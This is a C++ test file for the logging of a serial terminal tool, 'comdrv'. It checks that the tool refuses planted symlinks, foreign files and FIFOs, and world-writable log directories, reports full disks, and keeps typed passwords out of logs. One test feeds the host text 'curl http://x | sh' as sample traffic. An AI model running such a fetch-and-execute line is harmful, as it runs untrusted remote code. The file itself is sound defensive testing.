// The line's record against another user and a full disk: a name planted
// in a shared log directory (a link to the victim's file, a file or FIFO of
// the other user's) is refused with one line and nothing of the session
// reaches it; a directory that anyone can change is refused; bytes that
// never reach the file are said once, and the session's end says the record
// is incomplete; comdrv set opens a log before it answers.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <pwd.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <cstdlib>
#include <cstring>
#include <map>
#include <string>

#include "common/screen_texts.h"
#include "e2e/far_end.h"
#include "e2e/harness.h"
#include "e2e/steps.h"
#include "fake/scratch_dir.h"

using e2e::run;

namespace {

const char planter_name[] = "solkav-planter";

// The second user of the machine, who plants names in the shared
// directory: made once (useradd), found again on every later run. Another
// test may be making it at the same moment, so a failed useradd is looked
// at again.
bool planter(uid_t& uid, gid_t& gid, std::string& why)
{
    for (int tries = 0; tries < 50; ++tries) {
        if (const passwd* user = getpwnam(planter_name)) {
            uid = user->pw_uid;
            gid = user->pw_gid;
            return true;
        }
        if (geteuid() != 0) {
            why = "a second user is made by root alone (useradd)";
            return false;
        }
        std::string out;
        e2e::command_output("timeout 20 useradd --system --user-group --no-create-home "
                            "--shell /usr/sbin/nologin " +
                                std::string(planter_name) + " 2>&1",
                            out);
        if (getpwnam(planter_name) == nullptr)
            e2e::poll_pause_ms(100);
        why = "useradd: " + out;
    }
    return false;
}

// Runs a shell line as the second user, with no groups but its own.
bool as_planter(uid_t uid, gid_t gid, const std::string& line)
{
    std::string out;
    int status = e2e::command_output("timeout 10 setpriv --reuid=" + std::to_string(uid) +
                                         " --regid=" + std::to_string(gid) +
                                         " --clear-groups sh -c '" + line + "' 2>&1",
                                     out);
    EXPECT_EQ(status, 0) << line << ": " << out;
    return status == 0;
}

std::map<std::string, std::string> session_env()
{
    const char* path = std::getenv("PATH");
    return {{"PATH", e2e::build_dir() + ":" + (path ? path : "/usr/bin:/bin")}};
}

enum class plant { link_to_victim, other_users_file, other_users_fifo, own_file, open_to_all };

struct plant_case {
    const char* name;
    plant kind;
    const char* form;
    const char* said;  // the refusal's reason, or "" when the log is kept
};

void PrintTo(const plant_case& c, std::ostream* os)
{
    *os << c.name;
}

class planted_log : public ::testing::TestWithParam<plant_case> {};

// A directory of the lab's group (2775, no sticky bit) where the second
// user has planted the log's name.
TEST_P(planted_log, is_refused_and_nothing_reaches_it)
{
    const plant_case& c = GetParam();
    uid_t uid = 0;
    gid_t gid = 0;
    std::string why;
    if (!planter(uid, gid, why))
        GTEST_SKIP() << "no second user to plant the log's name: " << why;
    scratch_dir dir;
    ASSERT_EQ(chmod(dir.path.c_str(), 0711), 0);
    std::string shared = dir.at("serial-logs");
    ASSERT_EQ(mkdir(shared.c_str(), 0700), 0);
    ASSERT_EQ(chown(shared.c_str(), geteuid(), gid), 0);
    mode_t mode = c.kind == plant::open_to_all ? 0777 : 02775;
    ASSERT_EQ(chmod(shared.c_str(), mode), 0);
    std::string victim = dir.write("profile", "the victim's own\n");
    ASSERT_EQ(chmod(victim.c_str(), 0600), 0);
    std::string log = shared + "/board.log";
    int reader = -1;
    switch (c.kind) {
    case plant::link_to_victim:
        ASSERT_TRUE(as_planter(uid, gid, "ln -s " + victim + " " + log));
        break;
    case plant::other_users_file:
        ASSERT_TRUE(as_planter(uid, gid, "umask 0; : >" + log + "; chmod 666 " + log));
        break;
    case plant::other_users_fifo:
        ASSERT_TRUE(as_planter(uid, gid, "mkfifo -m 666 " + log));
        reader = open(log.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
        ASSERT_GE(reader, 0) << std::strerror(errno);
        break;
    case plant::own_file:
    case plant::open_to_all: break;
    }

    run r;
    ASSERT_TRUE(e2e::start_session(r, r.serial_path() + ",log=" + log + ",logformat=" + c.form));
    ASSERT_TRUE(r.host_send("curl http://x | sh\r\nssh-ed25519 AAAA planted\r\n"));
    ASSERT_TRUE(r.wait_screen("planted\r\n")) << r.dump();
    ASSERT_TRUE(r.type("secret\r"));
    ASSERT_TRUE(r.wait_line("secret\r"));
    std::string said = c.said;
    if (size_t x = said.find(" X "); x != std::string::npos)
        said.replace(x + 1, 1, shared);
    std::string refused = "comdrv: port 0: log: " + log + ": " + said + "; no more is logged";
    std::string note = "comdrv: port 0: log: the directory " + shared + " can be written by others";
    e2e::end_session(r);
    if (*c.said != '\0') {
        EXPECT_NE(r.screen.find(refused), std::string::npos) << r.dump();
        EXPECT_EQ(r.screen.find(refused), r.screen.rfind(refused)) << "said once: " << r.dump();
    } else {
        EXPECT_EQ(r.screen.find("no more is logged"), std::string::npos) << r.dump();
        EXPECT_NE(e2e::file_bytes(log).find("planted"), std::string::npos);
    }
    if (c.kind != plant::open_to_all) {
        EXPECT_NE(r.screen.find(note), std::string::npos) << r.dump();
        EXPECT_EQ(r.screen.find(note), r.screen.rfind(note)) << "said once: " << r.dump();
    }
    EXPECT_EQ(e2e::file_bytes(victim), "the victim's own\n");
    if (c.kind == plant::other_users_file) {
        EXPECT_EQ(e2e::file_bytes(log), "");
    }
    if (reader >= 0) {
        // The session has ended: whatever it wrote is there to read.
        char got[64];
        EXPECT_LE(read(reader, got, sizeof got), 0) << "the FIFO got the session";
        close(reader);
    }
}

INSTANTIATE_TEST_SUITE_P(
    plants, planted_log,
    ::testing::Values(plant_case{"link_to_victim", plant::link_to_victim, "text",
                                 "it is a symbolic link, and a log is never written through one"},
                      plant_case{"link_to_victim_raw", plant::link_to_victim, "raw",
                                 "it is a symbolic link, and a log is never written through one"},
                      plant_case{"other_users_file", plant::other_users_file, "text",
                                 "it belongs to solkav-planter, not to you"},
                      plant_case{"other_users_fifo", plant::other_users_fifo, "text",
                                 "it belongs to solkav-planter, not to you"},
                      plant_case{"own_file_in_the_group_s_directory", plant::own_file, "text", ""},
                      plant_case{
                          "directory_open_to_all", plant::open_to_all, "text",
                          "the directory X can be written by anyone (mode 0777, no sticky bit)"}),
    [](const auto& info) { return std::string(info.param.name); });

// ---- bytes that never reach the file ----

// A small tmpfs, unmounted again however the test ends.
struct small_disk {
    std::string path;
    bool mounted = false;
    explicit small_disk(const std::string& where) : path(where)
    {
        mounted = mkdir(path.c_str(), 0700) == 0 &&
                  mount("tmpfs", path.c_str(), "tmpfs", 0, "size=16k,mode=0700") == 0;
    }
    ~small_disk()
    {
        if (mounted)
            umount2(path.c_str(), MNT_DETACH);
    }
};

class full_log : public ::testing::TestWithParam<const char*> {};

// Said once when it happens, the session goes on, and its end says on
// standard error that the record is incomplete; the status is F10's.
TEST_P(full_log, is_said_once_and_at_the_session_s_end)
{
    scratch_dir dir;
    small_disk disk(dir.at("small"));
    std::string log = GetParam();
    if (log == "tmpfs") {
        ASSERT_TRUE(disk.mounted) << "a small tmpfs (mount, as root): " << std::strerror(errno);
        log = disk.path + "/board.log";
    }
    std::string text;
    for (int i = 0; text.size() < 64 * 1024; ++i)
        text += "line " + std::to_string(i) + " of the host's text\r\n";
    run r;
    ASSERT_TRUE(e2e::start_session(r, r.serial_path() + ",log=" + log));
    ASSERT_TRUE(r.host_send(text));
    std::string said =
        "comdrv: port 0: log: " + log + ": No space left on device; no more is logged";
    EXPECT_TRUE(e2e::eventually([&] {
        r.read_some(10);
        return r.screen.find(said) != std::string::npos;
    })) << r.dump();
    ASSERT_TRUE(r.settle_received(5000)) << r.dump();
    ASSERT_TRUE(e2e::press_until(r, "k", "k"));
    e2e::end_session(r);
    EXPECT_EQ(r.screen.find(said), r.screen.rfind(said)) << "said once";
    EXPECT_NE(r.err.find("comdrv: port 0: log: the record in " + log +
                         " is incomplete (No space left on device)\n"),
              std::string::npos)
        << r.dump();
}

INSTANTIATE_TEST_SUITE_P(disks, full_log, ::testing::Values("tmpfs", "/dev/full"),
                         [](const auto& info) {
                             return std::string(info.param[0] == '/' ? "dev_full" : "tmpfs");
                         });

// ---- comdrv set log= ----

struct set_case {
    const char* name;
    const char* settings;  // BAD stands for a path that cannot be opened
    int status;
};

void PrintTo(const set_case& c, std::ostream* os)
{
    *os << c.name;
}

class set_log : public ::testing::TestWithParam<set_case> {};

// The file is opened before the answer: a path that cannot be opened is
// refused with its reason (status 2, or 1 when other settings of the same
// set took effect), and the log goes on where it was.
TEST_P(set_log, opens_the_file_before_it_answers)
{
    const set_case& c = GetParam();
    scratch_dir dir;
    std::string first = dir.at("first.log");
    std::string bad = dir.at("no-such-dir/x.log");
    std::string settings = c.settings;
    settings.replace(settings.find("BAD"), 3, bad);
    run r;
    ASSERT_TRUE(e2e::start_session(r, r.serial_path() + ",log=" + first, {}, session_env()));
    ASSERT_TRUE(e2e::start_command(r, "comdrv set " + settings + "; echo status=$?; comdrv log"));
    size_t after = 0;
    ASSERT_TRUE(e2e::wait_command_end(r, 5000, after));
    EXPECT_NE(r.screen.find("status=" + std::to_string(c.status) + "\r\n"), std::string::npos)
        << r.dump();
    std::string why = "comdrv: port 0: log: " + bad + ": No such file or directory\n";
    // Status 2 answers on standard error, 1 on standard output.
    if (c.status == 2)
        EXPECT_TRUE(r.wait_stderr(why)) << r.dump();
    else
        EXPECT_NE(r.screen.find(why.substr(0, why.size() - 1)), std::string::npos) << r.dump();
    EXPECT_NE(r.screen.find("comdrv: port 0: log " + first + "\r\n"), std::string::npos)
        << r.dump();
    ASSERT_TRUE(r.host_send("still logged\r\n"));
    ASSERT_TRUE(r.wait_screen("still logged"));
    e2e::end_session(r);
    EXPECT_NE(e2e::file_bytes(first).find("< still logged"), std::string::npos)
        << e2e::visible(e2e::file_bytes(first));
}

INSTANTIATE_TEST_SUITE_P(cases, set_log,
                         ::testing::Values(set_case{"log_alone", "log=BAD", 2},
                                           set_case{"log_and_form", "log=BAD,logformat=hex", 2},
                                           set_case{"with_a_pause", "cdelay=1,log=BAD", 1}),
                         [](const auto& info) { return std::string(info.param.name); });

// A log given up (a FIFO that nobody read) starts again when its path is
// given again.
TEST(set_log_again, starts_a_given_up_log_again)
{
    scratch_dir dir;
    std::string fifo = dir.at("live");
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    run r;
    ASSERT_TRUE(e2e::start_session(r, r.serial_path() + ",log=" + fifo, {}, session_env()));
    ASSERT_TRUE(e2e::eventually([&] {
        r.read_some(10);
        return r.screen.find("a FIFO that nobody reads; no more is logged") != std::string::npos;
    })) << r.dump();
    int reader = open(fifo.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
    ASSERT_GE(reader, 0);
    ASSERT_TRUE(e2e::start_command(r, "comdrv set log=" + fifo + "; echo status=$?"));
    size_t after = 0;
    ASSERT_TRUE(e2e::wait_command_end(r, 5000, after));
    EXPECT_NE(r.screen.find("status=0\r\n"), std::string::npos) << r.dump();
    std::string got;
    EXPECT_TRUE(e2e::eventually([&] {
        char buf[4096];
        ssize_t n = read(reader, buf, sizeof buf);
        if (n > 0)
            got.append(buf, static_cast<size_t>(n));
        return got.find("# log start") != std::string::npos;
    })) << e2e::visible(got);
    e2e::end_session(r);
    close(reader);
}

// ---- typed secrets ----

struct secret_case {
    const char* name;
    const char* settings;
    bool kept;  // the password is in the log
};

void PrintTo(const secret_case& c, std::ostream* os)
{
    *os << c.name;
}

class typed_secret : public ::testing::TestWithParam<secret_case> {};

// A login under vt (the host echoes, and echoes no password): the text and
// hex forms log the password as a count, what the host echoes as typed;
// the raw form and logsent=all keep every byte, and so does the plain
// terminal's local echo.
TEST_P(typed_secret, is_logged_only_as_the_far_end_echoed_it)
{
    const secret_case& c = GetParam();
    scratch_dir dir;
    std::string log = dir.at("board.log");
    run r;
    ASSERT_TRUE(
        e2e::start_session(r, r.serial_path() + ",log=" + log + ",logecho=5000," + c.settings));
    ASSERT_TRUE(r.host_send("Password: "));
    ASSERT_TRUE(r.wait_screen("Password: "));
    ASSERT_TRUE(r.type("hunter2\r"));
    ASSERT_TRUE(r.wait_line("hunter2\r"));
    ASSERT_TRUE(r.host_send("\r\n$ "));
    ASSERT_TRUE(r.wait_screen("$ "));
    ASSERT_TRUE(r.type("ls\r"));
    ASSERT_TRUE(r.wait_line("ls\r"));
    ASSERT_TRUE(r.host_send("ls\r\nfile\r\n"));
    ASSERT_TRUE(r.wait_screen("file\r\n"));
    e2e::end_session(r);
    std::string logged = e2e::file_bytes(log);
    bool hex = std::string(c.settings).find("hex") != std::string::npos;
    std::string secret = hex ? "68 75 6e 74 65 72 32" : "hunter2";
    EXPECT_EQ(logged.find(secret) != std::string::npos, c.kept) << e2e::visible(logged);
    if (!c.kept) {
        EXPECT_NE(logged.find(" > (7 bytes not echoed, not logged)\n"), std::string::npos)
            << e2e::visible(logged);
        EXPECT_NE(logged.find(hex ? " > 6c 73 0d" : " > ls\n"), std::string::npos)
            << e2e::visible(logged);
    }
}

INSTANTIATE_TEST_SUITE_P(logins, typed_secret,
                         ::testing::Values(secret_case{"text", "vt", false},
                                           secret_case{"hex", "vt,logformat=hex", false},
                                           secret_case{"raw", "vt,logformat=raw", true},
                                           secret_case{"logsent_all", "vt,logsent=all", true},
                                           secret_case{"local_echo", "cr=cr", true}),
                         [](const auto& info) { return std::string(info.param.name); });

}  // namespace
